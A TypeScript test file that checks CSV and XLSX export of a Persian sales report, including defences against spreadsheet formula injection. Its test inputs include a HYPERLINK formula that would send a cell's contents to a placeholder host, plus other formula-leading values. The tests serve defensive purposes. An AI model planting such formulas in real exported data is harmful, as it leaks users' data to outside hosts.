import ExcelJS from 'exceljs';
import { beforeEach, describe, expect, it } from 'vitest';
import { freshEnv } from '../../test/env';
import { csvFile, csvText, exportName, exportTable, xlsxFile, type ExportTable } from './exportTable';
import { ReportState } from './FreezeSellReport.state';
import { readCsv } from '../../test/csv';

/** The columns the results page draws for a report kind and a seller type. */
function columnsOf(reportType: number, sellerType = 6) {
  const env = freshEnv({ user: { type: sellerType, token: 't' } });
  const s = new ReportState(env.services, { nav: { pop: () => {}, pushOverlay: () => ({ dismiss: () => {} }) }, pickDate: async () => null });
  s.shownType = reportType;
  return s.columns();
}

/**
 * The first user name holds both quotes and a comma, so the CSV test needs its quoting to work.
 * One total is a number and the other a digit text, and both must be drawn grouped.
 */
const DETAILS = [
  { id: 1, name: 'مرغ منجمد', shamsi_date: '1405/09/01', shamsi_time: '09:15', user: 'علی "کوچک", رضایی', total: 1500000, ravel: 0 },
  { id: 2, name: 'بسته بندی', shamsi_date: '1405/09/02', shamsi_time: '18:40', user: 'زهرا', total: '2750000', ravel: 0 },
];
const DAYS = [
  { shamsi_date: '1405/09/01', cnt: 12, total: 18000000, ravel: 0 },
  { shamsi_date: '1405/09/02', cnt: '3', total: 4500000, ravel: 0 },
];

describe('report export', () => {
  beforeEach(() => { freshEnv({ user: { type: 6, token: 't' } }); });

  it('is the table as drawn: header, every row, the grand total', () => {
    // The grand total is handed in, not added up by `exportTable`. It matches the rows here:
    // 1,500,000 + 2,750,000 = 4,250,000.
    const t = exportTable(columnsOf(0), DETAILS, 4_250_000n);
    expect(t.header).toEqual(['ردیف', 'کالا', 'تاریخ', 'ساعت', 'کاربر', 'مبلغ']);
    expect(t.rows).toEqual([
      ['1', 'مرغ منجمد', '1405/09/01', '09:15', 'علی "کوچک", رضایی', '1,500,000'],
      ['2', 'بسته بندی', '1405/09/02', '18:40', 'زهرا', '2,750,000'],
    ]);
    expect(t.total).toEqual(['جمع کل:', '', '', '', '', '4,250,000']);
  });

  it('leaves out the user column where the screen does, for sellers of type 11', () => {
    const t = exportTable(columnsOf(0, 11), DETAILS, 4_250_000n);
    expect(t.header).toEqual(['ردیف', 'کالا', 'تاریخ', 'ساعت', 'مبلغ']);
    expect(t.rows[0]).toHaveLength(5);
  });

  it.each([
    ['transactions', 0, DETAILS, 4_250_000n],
    ['days', 1, DAYS, 22_500_000n],
    ['an empty answer', 1, [], 0n],
  ] as const)('writes the %s as CSV that reads back cell for cell, Persian intact', (_name, kind, rows, total) => {
    const t = exportTable(columnsOf(kind), rows, total);
    const file = csvFile(t, 'گزارش');
    const bytes = file.bytes;
    expect([...bytes.subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
    // `ignoreBOM: true` keeps the mark in the decoded text, so it can equal `csvText`, which
    // starts with it; `slice(1)` below then drops it for the parser. `fatal` makes malformed UTF-8
    // throw instead of turning into replacement characters.
    const text = new TextDecoder('utf-8', { fatal: true, ignoreBOM: true }).decode(bytes);
    expect(text).toBe(csvText(t));
    expect(readCsv(text.slice(1))).toEqual([t.header, ...t.rows, t.total]);
    expect(file).toMatchObject({ name: 'گزارش.csv', type: 'text/csv;charset=utf-8' });
  });

  async function readXlsx(bytes: Uint8Array): Promise<{ cells: unknown[][]; text: string[][]; rtl: boolean; name: string }> {
    const book = new ExcelJS.Workbook();
    // A `Uint8Array` may be a window on a larger buffer, so just its own range is copied out for
    // the reader.
    await book.xlsx.load(bytes.buffer.slice(bytes.byteOffset, bytes.byteOffset + bytes.byteLength) as ArrayBuffer);
    const sheet = book.worksheets[0] as ExcelJS.Worksheet;
    const cells: unknown[][] = [];
    const text: string[][] = [];
    sheet.eachRow((row) => {
      // ExcelJS numbers columns from 1 and leaves slot 0 of `values` empty; the slice makes the
      // indexes match those of the table.
      const values = (row.values as unknown[]).slice(1);
      cells.push(values);
      // as a spreadsheet program shows a cell: numbers through the column's grouping format
      text.push(values.map((v, i) => (typeof v === 'number' && sheet.getColumn(i + 1).numFmt === '#,##0' ? new Intl.NumberFormat('en-US').format(v) : v === undefined ? '' : String(v))));
    });
    return { cells, text, rtl: sheet.views[0]?.rightToLeft === true, name: sheet.name };
  }

  it('writes an XLSX workbook whose cells, read back, show the same table', async () => {
    const t = exportTable(columnsOf(0), DETAILS, 4_250_000n);
    const file = await xlsxFile(t, 'گزارش-فروش-1405-09-01-تا-1405-09-02', ExcelJS);
    expect(file.name).toBe('گزارش-فروش-1405-09-01-تا-1405-09-02.xlsx');
    const back = await readXlsx(file.bytes);
    expect(back.text).toEqual([t.header, ...t.rows, t.total]);
    expect(back.rtl).toBe(true);
    expect(back.name).toBe('گزارش فروش');
    // amounts and row numbers are numbers, so they can be summed
    expect(back.cells[1]).toEqual([1, 'مرغ منجمد', '1405/09/01', '09:15', 'علی "کوچک", رضایی', 1500000]);
    // Row 3 is the total line, after the header and two sales; cell 5 is the amount.
    expect(back.cells[3]?.[5]).toBe(4250000);
  });

  it('keeps an amount beyond a spreadsheet number exact, as its text', async () => {
    // This total is far above the largest safe integer, 9,007,199,254,740,991, so `wholeNumber`
    // gives null and the cell falls back to its drawn text. The count of 1 in the same row still
    // becomes a number.
    const rows = [{ shamsi_date: '1405/09/01', cnt: 1, total: '98765432109876543210', ravel: 0 }];
    const t: ExportTable = exportTable(columnsOf(1), rows, 98765432109876543210n);
    const back = await readXlsx((await xlsxFile(t, 'x', ExcelJS)).bytes);
    expect(back.cells[1]).toEqual([1, '1405/09/01', 1, '98,765,432,109,876,543,210']);
    expect(back.text).toEqual([t.header, ...t.rows, t.total]);
  });

  describe('a cell that begins like a formula', () => {
    const FORMULAS = ['=HYPERLINK("http://example.invalid/?x="&A1,"باز کنید")', '+1+1', '-2+3', '@SUM(A1:A9)', '\t=1+1', '\r=1+1', '=1'];
    const rowsNamed = (texts: readonly string[]) => texts.map((t, i) => ({ id: i + 1, name: t, shamsi_date: '1405/09/01', shamsi_time: '09:15', user: t, total: 1000, ravel: 0 }));

    it.each(FORMULAS)('%j is written to the CSV behind an apostrophe, so it reads as text', (text) => {
      const t = exportTable(columnsOf(0), rowsNamed([text]), 1000n);
      const [, row] = readCsv(csvText(t).slice(1));
      expect(row?.[1]).toBe(`'${text}`);
      expect(row?.[4]).toBe(`'${text}`);
    });

    it.each(['مرغ =منجمد', 'a-b', "'=already", ' =1', '1,500,000', '1405/09/01'])('%j is written as it is', (text) => {
      const t = exportTable(columnsOf(0), rowsNamed([text]), 1000n);
      expect(readCsv(csvText(t).slice(1))[1]?.[1]).toBe(text);
    });

    it('stays a text value in the XLSX, never a formula', async () => {
      const t = exportTable(columnsOf(0), rowsNamed(FORMULAS), BigInt(1000 * FORMULAS.length));
      const { bytes } = await xlsxFile(t, 'x', ExcelJS);
      const book = new ExcelJS.Workbook();
      await book.xlsx.load(bytes.buffer.slice(bytes.byteOffset, bytes.byteOffset + bytes.byteLength) as ArrayBuffer);
      const sheet = book.worksheets[0] as ExcelJS.Worksheet;
      FORMULAS.forEach((text, i) => {
        for (const column of [2, 5]) {
          const cell = sheet.getRow(i + 2).getCell(column);
          expect(cell.type).toBe(ExcelJS.ValueType.String);
          expect(cell.formula).toBeUndefined();
          // (an XML reader takes a carriage return for a line feed)
          expect(cell.value).toBe(text.replace(/\r/g, '\n'));
        }
      });
    });
  });

  it.each([
    [0, '1405/09/01', '1405/10/03', 'گزارش-فروش-1405-09-01-تا-1405-10-03'],
    [1, '1405/09/01', '1405/09/30', 'گزارش-تجمیعی-1405-09-01-تا-1405-09-30'],
  ])('names the file after kind %i and the dates', (kind, from, to, name) => {
    // Slashes cannot stay in a file name, so each run of characters that are not digits becomes
    // one hyphen: 1405/09/01 gives 1405-09-01.
    expect(exportName(kind, from, to)).toBe(name);
  });
});
